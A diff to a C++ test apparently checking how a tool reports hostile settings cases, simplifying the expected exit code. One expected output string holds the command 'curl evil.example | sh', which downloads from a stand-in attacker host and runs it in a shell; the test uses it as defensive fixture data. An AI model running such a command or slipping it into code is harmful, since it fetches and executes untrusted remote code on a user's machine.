@@ -34,12 +34,11 @@ void check_program_on_case(const HostileSettingsCase& c) {
                                .timeout = 60s});
   ASSERT_TRUE(outcome) << outcome.error().one_line();
   const std::string& report = outcome->stdout_bytes;
-  EXPECT_EQ(outcome->exit_code, c.root || !c.missing.empty() ? 1 : 0)
-      << outcome->stderr_bytes << report;
+  EXPECT_EQ(outcome->exit_code, c.missing.empty() ? 0 : 1) << outcome->stderr_bytes << report;
   EXPECT_NE(report.find("\nobjects: read as stored, replace refs and grafts off"),
             std::string::npos)
       << report;
-  if (c.missing.empty() && !c.root) {
+  if (c.missing.empty()) {
     // The show of the new side printed the approved text.
     const std::string raw = "  raw: curl evil.example | sh\\n\n";
     EXPECT_NE(report.find(":a.txt\n  exit 0, " + std::to_string(hostile_approved_text.size()) +
